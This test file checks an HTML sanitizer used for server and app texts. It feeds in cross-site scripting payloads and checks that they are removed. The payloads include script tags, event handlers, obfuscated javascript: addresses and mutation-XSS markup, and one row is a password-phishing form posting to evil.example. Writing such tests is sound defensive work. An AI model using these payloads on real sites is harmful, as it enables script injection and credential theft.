/*
 * Feeds markup to sanitize_html and checks what survives. Removal cases go through parse, which
 * turns the result back into elements, so their assertions query nodes and attributes; where the
 * exact output matters, strings are compared instead. Nearly every call uses the default mode for
 * server texts, and one test passes the second argument that marks the app's own texts. The
 * expectations rest on the library's defaults as well as on the configuration and the attribute
 * hook, so a change to any of these shows up here.
 */
import { sanitize_html } from './sanitize-html';

/** Parses sanitised HTML, to look at what is left rather than at its spelling. */
function parse(html: string): HTMLElement {
  // The box is not attached to the page, so queries see only this result. Assigning innerHTML
  // parses the string a second time, as binding it would, which matters for markup that changes
  // shape between two parses.
  const box = document.createElement('div');
  box.innerHTML = sanitize_html(html);
  return box;
}

/**
 * Looks at every attribute beginning with "on" instead of a list of known events, so a handler
 * that no row mentions is caught too.
 */
const handlerAttributes = (box: HTMLElement) =>
  Array.from(box.querySelectorAll('*')).flatMap((el) => el.getAttributeNames().filter((name) => name.startsWith('on')));

describe('sanitize_html', () => {
  // Every row runs through the same checks, so a row fails on any leftover element, handler or
  // script address, not just on the one its label names.
  it.each([
    ['a script element', '<p>ok</p><script>window.hacked = 1</script>'],
    ['a script inside svg', '<svg><script>window.hacked = 1</script><circle r="1"></circle></svg>'],
    ['an image error handler', '<img src="x" onerror="window.hacked = 1">'],
    ['a handler on any element', '<div onclick="window.hacked = 1" onmouseover="x()">tap</div>'],
    ['an svg load handler', '<svg onload="window.hacked = 1"></svg>'],
    ['a details toggle handler', '<details open ontoggle="window.hacked = 1">x</details>'],
    ['a script address on a link', '<a href="javascript:window.hacked=1" data-type="link">x</a>'],
    ['a script address in mixed case', '<a href="JaVaScRiPt:window.hacked=1">x</a>'],
    ['a script address spelt with entities', '<a href="&#106;avascript:window.hacked=1">x</a>'],
    ['a script address with a leading blank and tab', '<a href=" java\tscript:window.hacked=1">x</a>'],
    ['a script address on a form', '<form action="javascript:window.hacked=1"><button>go</button></form>'],
    ['a script address on svg use', '<svg><a xlink:href="javascript:window.hacked=1"><text>x</text></a></svg>'],
    ['an HTML data address', '<a href="data:text/html,<script>window.hacked=1</script>">x</a>'],
    ['an inline frame', '<iframe src="https://example.org/"></iframe>'],
    ['a frame set', '<frameset><frame src="https://example.org/"></frameset>'],
    ['an object', '<object data="https://example.org/x.swf"></object>'],
    ['an embed', '<embed src="https://example.org/x.swf">'],
    ['a refresh to a script address', '<meta http-equiv="refresh" content="0;url=javascript:window.hacked=1">'],
    ['a base address', '<base href="https://example.org/"><a href="x">x</a>'],
    ['markup that mutates on parsing', '<math><mtext><table><mglyph><style><img src=x onerror="window.hacked=1">'],
    ['a template hiding a handler', '<template><img src=x onerror="window.hacked=1"></template>'],
  ])('removes %s', (_name, html) => {
    const box = parse(html);
    expect(box.querySelector('script, iframe, frame, frameset, object, embed, meta, base')).toBeNull();
    expect(handlerAttributes(box)).toEqual([]);
    // Each matched element yields three entries, with an empty string for an attribute it lacks,
    // so the filter below needs no null check. The colon in the last selector has to be escaped,
    // or the selector would be invalid.
    const addresses = Array.from(box.querySelectorAll('[href], [action], [xlink\\:href]')).flatMap((el) =>
      ['href', 'action', 'xlink:href'].map((name) => el.getAttribute(name) ?? ''),
    );
    // White space goes first because browsers ignore tabs and line breaks inside a scheme:
    // "java\tscript:" would slip past a plain search but reads "javascript:" once stripped. The
    // data test is anchored at the start and asks for text, so an image data address would not
    // count.
    expect(addresses.filter((address) => /script:|^data:text/i.test(address.replace(/\s/g, '')))).toEqual([]);
    // nothing runs once the result is placed in a page
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  });

  // The third column is a selector that must match nothing afterwards. These rows cover the tags
  // and attributes that CONFIG forbids by name.
  it.each([
    ['a style sheet that blanks the app', '<p>x</p><style>ion-header,ion-content{visibility:hidden!important}</style>', 'style'],
    ['a style sheet inside svg', '<svg><style>*{display:none}</style><circle r="1"></circle></svg>', 'style'],
    [
      'a form posting a password to another host',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pwd"><button>Accedi</button></form>',
      'form, input, button',
    ],
    ['a text area and a select', '<textarea>scrivi</textarea><select><option>a</option></select>', 'textarea, select'],
    ['video and audio', '<video src="https://x.test/v.mp4" autoplay></video><audio src="https://x.test/a.mp3" autoplay></audio>', 'video, audio'],
    ['addresses of a source set', '<img src="https://x.test/a.png" srcset="https://evil.example/track.png 2x" alt="a">', '[srcset]'],
    ['ids and names that overwrite globals', '<img id="loadingService" name="cookie" src="https://x.test/a.png"><a name="top" href="#x">x</a>', '[id], [name]'],
  ])('removes %s', (_name, html, selector) => {
    const box = parse(html);
    expect(box.querySelectorAll(selector)).toHaveLength(0);
    // The library keeps the text of most elements it removes, so a word such as "Accedi" may
    // remain. The rules of a style sheet must go together with their element, or they would appear
    // as text on the page.
    expect(box.textContent).not.toMatch(/visibility|display/);
  });

  // The last column is the exact attribute expected, with null for no attribute at all. Kept
  // properties come out in the order of STYLE_KEPT, each closed by a semicolon. In the second row
  // only color is on that list, so the other four declarations vanish and "color: red;" is left.
  // The priority row works because getPropertyValue returns a value without its "!important".
  it.each([
    ['keeps colours, weight, slant, decoration and alignment', 'color: red; background-color: rgb(255, 255, 0); font-weight: bold; font-style: italic; text-decoration: underline; text-align: center;', 'color: red; background-color: rgb(255, 255, 0); font-weight: bold; font-style: italic; text-decoration: underline; text-align: center;'],
    ['drops the layout that could cover the app', 'color: red; position: fixed; inset: 0; z-index: 9999; display: block', 'color: red;'],
    ['drops the priority of a kept property', 'color: red !important', 'color: red;'],
    ['drops the attribute when nothing is kept', 'position: fixed; top: 0; width: 100vw; height: 100vh', null],
    ['drops values the style parser refuses', 'color: expression(alert(1)); font-weight: bold', 'font-weight: bold;'],
  ])('of an inline style %s', (_name, style, kept) => {
    const p = parse(`<p style="${style}">x</p>`).querySelector('p')!;
    expect(p.getAttribute('style')).toBe(kept);
  });

  // The background shorthand is not in STYLE_KEPT; at most its background-color part is read, so
  // the image address is never copied into the rewritten attribute. The test fixes only that the
  // address is gone, not what else remains.
  it('keeps no address of an inline style', () => {
    const p = parse('<p style="background: url(https://evil.example/track.png); color: blue">x</p>').querySelector('p')!;
    expect(p.getAttribute('style') ?? '').not.toContain('url(');
  });

  it("keeps the ids of the app's own texts, whose links the code finds by them", () => {
    const html = '<a id="navigateLogin">Clicca qui</a>';
    // Own texts use a configuration whose forbidden attributes leave out id, so the output equals
    // the input. The default call on the next line strips just the id and keeps the link with its
    // text.
    expect(sanitize_html(html, true)).toBe(html);
    expect(sanitize_html(html)).toBe('<a>Clicca qui</a>');
  });

  it('keeps the markup of a legal text as the server wrote it', () => {
    // The sample is already spelt the way the browser serialises it: double quotes, an explicit
    // tbody, and a style with one blank after the colon and a closing semicolon. Any other
    // spelling would fail the comparison although nothing had been removed.
    const html =
      '<div class="privacy-policy" style="color: red;"><p><b>1.1</b> Dati</p>' +
      '<a href="https://www.corvantis.test/doc.pdf" data-type="pdf" class="doc"><span>Informativa</span></a>' +
      '<ul><li>uno</li></ul><table><tbody><tr><td>a</td></tr></tbody></table><img src="https://x.test/a.png" alt="a"></div>';
    expect(sanitize_html(html)).toBe(html);
  });

  it('keeps a link opening a new window, which cannot reach back to the app', () => {
    const link = parse('<a href="https://example.org/" target="_blank">x</a>').querySelector('a')!;
    expect(link.getAttribute('target')).toBe('_blank');
    // The source has no rel attribute; the hook adds it to any element that still has a target
    // after cleaning.
    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
  });

  // Empty input returns before the purifier is created, so callers can pass on a field that is not
  // there.
  it.each([null, undefined, ''])('gives the empty text for %s', (html) => {
    expect(sanitize_html(html)).toBe('');
  });
});
